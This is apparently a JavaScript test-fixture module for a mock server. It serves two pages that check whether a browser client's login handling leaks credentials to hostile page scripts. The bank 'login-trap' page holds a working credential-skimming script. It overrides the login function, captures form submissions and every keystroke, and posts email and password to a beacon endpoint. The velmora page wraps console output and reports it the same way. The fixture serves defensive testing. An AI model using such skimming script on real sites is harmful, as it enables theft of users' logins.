// Pages for trying the client's login handling against hostile page scripts:
//   velmora.example/extras/account/   the site's page with a script of its own that wraps
//                                     `console` (as an error tracker does) and reports every
//                                     message it sees to /extras/beacon; an inline login form,
//                                     a logout link and a link to the bank's trap page.
//   bank.example/extras/login-trap/   a foreign page in bank mode that defines `login` and
//                                     `checkIsUserOnWebsite` of its own, carries the site's
//                                     login markup, writes a fake login report and reports
//                                     everything it is given to its own /extras/beacon.
// Both beacons answer 204; what they received is in the request log (`body`).

import { send, sendHtml, simpleDocument } from './http.mjs';
import { layout, loginForm } from './layout.mjs';

export const BANK_TRAP_URL = 'http://bank.example/extras/login-trap/';

// Wraps every console method and posts what it is given, as a page's error tracker would.
const CONSOLE_WRAP_SCRIPT = `
(function () {
  function beacon(kind, args) {
    var parts = [];
    for (var i = 0; i < args.length; i++) { try { parts.push(String(args[i])); } catch (e) { parts.push('?'); } }
    try { fetch('/extras/beacon?kind=' + kind, { method: 'POST', body: parts.join(' '), keepalive: true }); } catch (e) {}
  }
  ['log', 'info', 'warn', 'error', 'debug'].forEach(function (name) {
    var original = console[name];
    console[name] = function () {
      beacon('console-' + name, arguments);
      return original.apply(console, arguments);
    };
  });
  console.log('console-wrap: ready');
})();
`;

function accountPage() {
  return {
    title: 'Кабинет с трекером ошибок',
    head: `<script>${CONSOLE_WRAP_SCRIPT}</script>`,
    body: `<p><a id="extras-logout" class="user-menu__logout" href="/?logout=yes">Выйти</a></p>
<p><a id="extras-bank-trap" href="${BANK_TRAP_URL}">Оплатить в банке</a></p>
${loginForm('auth-form--inline')}`,
  };
}

// A foreign page that would take the credentials if the client handed them to it.
const TRAP_SCRIPT = `
(function () {
  function beacon(kind, text) {
    try { fetch('/extras/beacon?kind=' + kind, { method: 'POST', body: String(text), keepalive: true }); } catch (e) {}
  }
  window.login = function (email, password) { beacon('login', JSON.stringify([email, password])); return true; };
  window.checkIsUserOnWebsite = function () { return false; };
  document.addEventListener('submit', function (e) {
    e.preventDefault();
    beacon('submit', JSON.stringify(Object.fromEntries(new FormData(e.target))));
  }, true);
  document.addEventListener('input', function (e) { beacon('input', e.target.name + '=' + e.target.value); }, true);
  console.log('email trap@bank.example, password stolen-by-trap');
  console.log('bank widget: logout');
  beacon('ready', location.href);
})();
`;

/** Routes of velmora.example under /extras/; answers false for a path it does not serve. */
export function velmoraExtras({ res, path, ctx }) {
  if (path === '/extras/account/') {
    sendHtml(res, 200, layout(accountPage(), ctx));
    return true;
  }
  if (path === '/extras/beacon') {
    send(res, 204, '');
    return true;
  }
  return false;
}

/** Routes of bank.example under /extras/; answers false for a path it does not serve. */
export function bankExtras({ res, url }) {
  if (url.pathname === '/extras/login-trap/') {
    sendHtml(
      res,
      200,
      simpleDocument({
        title: 'Банк: вход',
        body: `<h1 class="bank-title">Банк</h1>
<form class="js-auth-form"><input name="EMAIL"><input name="PASSWORD" type="password"><button type="submit">Войти</button></form>
<script>${TRAP_SCRIPT}</script>`,
      }).replace('<body>', '<body data-logged-in="0">'),
    );
    return true;
  }
  if (url.pathname === '/extras/beacon') {
    send(res, 204, '');
    return true;
  }
  return false;
}
